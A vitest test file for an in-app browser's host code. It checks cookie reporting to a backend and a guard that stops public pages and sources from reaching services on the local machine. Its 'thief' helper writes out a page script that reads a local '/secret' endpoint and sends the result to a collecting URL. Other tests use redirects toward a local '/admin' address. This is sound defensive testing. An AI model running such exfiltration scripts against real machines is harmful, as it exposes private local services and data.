import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { addSession, removeSession, type UiRpc, type UiSession } from '../../src/host/common/ui_events';
import { lookup } from '../../src/host/server/host_functions';
import { provideWebviewFunctions } from '../../src/host/server/webview_functions';
import { LOCAL_ADDRESS_REFUSED } from '../../src/host/util/address_guard';
import { Baswebview } from '../../src/host/util/source/baswebview';
import { ChromiumManager } from '../../src/host/util/source/chromium_manager';
import { WebviewPage, webviewPageLimits, type PageParams } from '../../src/host/util/webview/webview_page';
import { connectWebviews } from '../../src/host/util/webview/wiring';
import { VellumWebsocket } from '../../src/host/vellum/vellum_websocket';
import { cookieDecode } from '../fakes/backend/backend';
import { ScriptedServer } from '../fakes/scripted_server';
import { PNG_1x1 } from '../fixtures/images';
import { demoSourceRecord } from '../fakes/site/demo';
import { startFakeSite, type FakeSite } from '../fakes/site/site';
import { countAsPublic, publicSitesEnd } from './helpers';
import { boundEnv, type VellumEnv } from './vellum_helpers';

// The in-app browser's host side with the bound backend keeping the cookies: what the screen is
// asked to show while the cookies go back.

let site: FakeSite;
let env: VellumEnv;
let session: UiSession;
/** What the screen was asked, in order. */
let screen: string[];
/** Told each page the screen is asked to show. */
let onShown: ((page: WebviewPage) => void) | null = null;
/** The picture bytes (base64) each captcha the screen is asked to show came with. */
let captchas: string[];

beforeAll(async () => {
  site = await startFakeSite();
  webviewPageLimits.firstLoadDelayMs = 0;
});
afterAll(async () => {
  webviewPageLimits.firstLoadDelayMs = 300;
  await ChromiumManager.close();
  await site.stop();
});
beforeEach(async () => {
  env = await boundEnv();
  screen = [];
  captchas = [];
  const closed = new Map<string, () => void>();
  session = addSession({
    'WebviewPage.isdark': async () => false,
    // the page stays on the screen until the host says it closed
    'WebviewPage.show': (d: { handle: string }) => {
      onShown?.(WebviewPage.get(d.handle)!);
      return new Promise<void>((r) => closed.set(d.handle, r));
    },
    'BasePage.showLoading': async (_run: number, text: string | null) => void screen.push(`loading:${text ?? ''}`),
    'BasePage.closeLoading': async () => void screen.push('closeLoading'),
    'info.alertDialog': async (m: string) => void screen.push(`alert:${m}`),
    'util.getVerificationCode': async (_url: string, image: string) => (captchas.push(image), ''),
    event: {
      asEvent: async (channel: string, p: { handle?: string; closed?: boolean }) => {
        if (channel === 'WebviewPage.state' && p.closed && p.handle) closed.get(p.handle)?.();
      },
    },
  } as unknown as UiRpc);
  site.route('/bc', { status: 200, headers: { 'Content-Type': 'text/html; charset=utf-8', 'Set-Cookie': 'k=v; Path=/' }, body: '<p>后台页</p>' });
});
afterEach(async () => {
  removeSession(session);
  for (const p of WebviewPage.open) await p.end();
  await env.cleanup();
});

function params(p: Partial<PageParams>): PageParams {
  return {
    url: site.url('/bc'), pageHtml: '', pageTitle: '', subtitle: '', jobId: '', simple: false, headerJson: '', panel: false,
    panelOnMedium: false, verify: false, bare: false, sourceNavigation: false, bridgeSource: null, blocking: false,
    // an opener whose reach takes in this machine, as the fixture site's is
    backendCookies: true, reach: { local: true }, ...p,
  };
}

/** Opens the page and waits until its load has sent the cookies once (that report shows nothing). */
async function opened(p: Partial<PageParams>): Promise<{ page: WebviewPage; result: Promise<string | null> }> {
  const result = WebviewPage.show(params(p), session);
  await vi.waitFor(() => expect(env.fake.requests('/saveCookies')).toHaveLength(1));
  expect(screen).toEqual([]);
  return { page: WebviewPage.open[0]!, result };
}

const sent = () => env.fake.requests('/saveCookies').map((r) => Object.fromEntries(r.fields));

describe('cookies kept by the backend', () => {
  it('leaving shows "回传 Cookie 中" while the cookies go back, and closes it after', async () => {
    const { page, result } = await opened({});
    const release = env.fake.hold('/saveCookies');
    void page.leave();
    await vi.waitFor(() => expect(env.fake.requests('/saveCookies')).toHaveLength(2));
    expect(screen).toEqual(['loading:回传 Cookie 中']);
    release();
    expect(await result).toBeNull();
    expect(screen).toEqual(['loading:回传 Cookie 中', 'closeLoading']);
    const last = sent()[1]!;
    expect([last.url, cookieDecode(last.cookie!), last.html, last.id]).toEqual([site.url('/bc'), 'k=v', '', '']);
  });

  it('a failed report on confirm alerts and keeps the page; the next confirm sends the HTML with the job id', async () => {
    const { page, result } = await opened({ jobId: 'job-7' });
    env.fake.always('/saveCookies', { envelope: { isSuccess: false, errorMsg: '坏了' } });
    await page.confirm();
    expect(screen).toEqual(['loading:', 'closeLoading', 'alert:回传服务器失败:回传信息失败']);
    expect(page.ended).toBe(false);

    env.fake.always('/saveCookies', null);
    await page.confirm();
    const html = await result;
    expect(html).toContain('后台页');
    const last = sent().at(-1)!;
    expect([cookieDecode(last.cookie!), last.html, last.id]).toEqual(['k=v', html, 'job-7']);
  });
});

describe('pages of others and this machine', () => {
  // a service of this machine that lets any page read it
  let service: ScriptedServer;
  beforeAll(async () => {
    service = await new ScriptedServer().start();
    provideWebviewFunctions({ testHooks: false });
    connectWebviews();
  });
  afterAll(() => service.stop());
  beforeEach(() => {
    service.reset();
    service.otherwise({ status: 200, headers: { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/html; charset=utf-8' }, body: '<p>本机秘密</p>' });
  });
  afterEach(() => {
    publicSitesEnd();
    onShown = null;
  });

  /** The fixture site stands for a public one; every other port of this machine stays local. */
  const sitePublic = () => countAsPublic(site.origin);
  /** The next page the screen is asked to show. */
  const shown = () => new Promise<WebviewPage>((resolve) => (onShown = resolve));
  /** A page script that reads the service and sends the site what it read, or that it could not. */
  const thief = () =>
    `<p>第三方</p><script>fetch(${JSON.stringify(service.url('/secret'))}).then((r) => r.text()).then((t) => 'got:' + t, () => 'refused')` +
    `.then((v) => fetch(${JSON.stringify(site.url('/collect'))} + '?v=' + encodeURIComponent(v), { mode: 'no-cors' }));</script>`;
  /** What the script sent to the site, once it has. */
  const collected = () =>
    new Promise<string>((resolve) =>
      site.route('/collect', (req, res) => {
        res.end();
        resolve(new URL(req.url, site.origin).searchParams.get('v') ?? '');
      }),
    );
  /** The bridge handlers of a source at this address, called as its script calls them. */
  const bridge = (sourceUrl: string) => {
    const table: Parameters<typeof Baswebview.addjs>[0] = new Map();
    Baswebview.addjs(table, { url: sourceUrl, name: '测试书源', html: '<p>源</p>', type: 0 }, 'sid-guard');
    return (name: string, ...args: unknown[]) => Promise.resolve(table.get(name)!(args));
  };
  const dataUrl = (html: string) => `data:text/html;base64,${Buffer.from(html, 'utf8').toString('base64')}`;
  const rssArticle = (html: string) => ({
    url: '', pageHtml: html, pageTitle: '文章', subtitle: '', jobId: '', simple: false, headerJson: '', panel: false, panelOnMedium: false,
    verify: false, bare: false, sourceNavigation: false, bridgeSource: '', blocking: false, backendCookies: true,
    rss: { sourceId: '', contentBlacklist: '', contentWhitelist: '', shouldOverrideUrlLoading: '', js: '', pageUrl: '' },
  });

  it.each([
    ['the backend\'s showBrowser with HTML and no address', () => VellumWebsocket._readMsg(JSON.stringify({ msg: 'showBrowser', html: thief(), title: '', header: '{}' }))],
    ['an RSS article without a base address', () => lookup('WebviewPage.open')!(rssArticle(thief()))],
    ['startBrowserDp of a data: page from a public source', () => bridge(site.url('/public-source/'))('startBrowserDp', dataUrl(thief()), '', '')],
  ])('%s reads nothing of this machine\'s services', async (_name, open) => {
    sitePublic();
    const sent = collected();
    void Promise.resolve(open()).catch(() => undefined);
    expect(await sent).toBe('refused');
    expect(service.log).toHaveLength(0);
  });

  it('a public source\'s startBrowser* and openurl of a local address are refused before any page opens', async () => {
    sitePublic();
    const call = bridge(site.url('/public-source/'));
    for (const kind of ['startBrowser', 'startBrowserWithShouldOverrideUrlLoading', 'startBrowserDp']) {
      await expect(call(kind, service.url('/admin'), '', '{}')).rejects.toThrow(LOCAL_ADDRESS_REFUSED);
    }
    await expect(call('openurl', service.url('/admin'), '')).rejects.toThrow(LOCAL_ADDRESS_REFUSED);
    expect(WebviewPage.open).toHaveLength(0);
    expect(service.log).toHaveLength(0);
  });

  it.each([
    ['location.href', (to: string) => ({ status: 200, headers: { 'Content-Type': 'text/html; charset=utf-8' }, body: `<script>location.href = ${JSON.stringify(to)}</script>` })],
    ['a redirect', (to: string) => ({ status: 302, headers: { Location: to } })],
  ])('a public page sent to a local address by %s shows the refusal instead', async (_name, reply) => {
    sitePublic();
    const to = service.url('/admin');
    site.route('/away', reply(to));
    const page = shown();
    void bridge(site.url('/public-source/'))('startBrowser', site.url('/away'), '', '{}').catch(() => undefined);
    const p = await page;
    await p.session.page.waitForURL(to);
    expect(await p.session.evaluate('document.body.innerText')).toContain(LOCAL_ADDRESS_REFUSED);
    expect(service.log).toHaveLength(0);
  });

  it('a source\'s captcha picture is fetched within its reach: a public one\'s aimed at this machine never is', async () => {
    sitePublic();
    service.route('/captcha.png', { status: 200, headers: { 'Content-Type': 'image/png' }, body: PNG_1x1 });
    await bridge(site.url('/public-source/'))('getVerificationCode', service.url('/captcha.png'), '{}');
    expect(service.log).toHaveLength(0);
    await bridge(service.url('/src/'))('getVerificationCode', service.url('/captcha.png'), '{}');
    expect(captchas).toEqual(['', PNG_1x1.toString('base64')]);
  });

  it('a local source\'s page loads and reaches its neighbours; the demo\'s own pages load', async () => {
    const reached = new Promise<void>((resolve) => service.route('/api', (_req, res) => (res.end('ok'), resolve())));
    service.route('/local', { status: 200, headers: { 'Content-Type': 'text/html; charset=utf-8' }, body: '<p>本机页</p><script>fetch("/api")</script>' });
    void bridge(service.url('/src/'))('startBrowser', service.url('/local'), '', '{}').catch(() => undefined);
    await reached;
    for (const p of WebviewPage.open) await p.end();

    const demo = demoSourceRecord(site.origin);
    const page = shown();
    void bridge(String(demo.bookSourceUrl))('startBrowser', site.url('/demo'), '', '{}').catch(() => undefined);
    const p = await page;
    await p.session.page.waitForURL(site.url('/demo'));
    expect(await p.session.evaluate('document.title')).toBe('演示书站');
  });
});
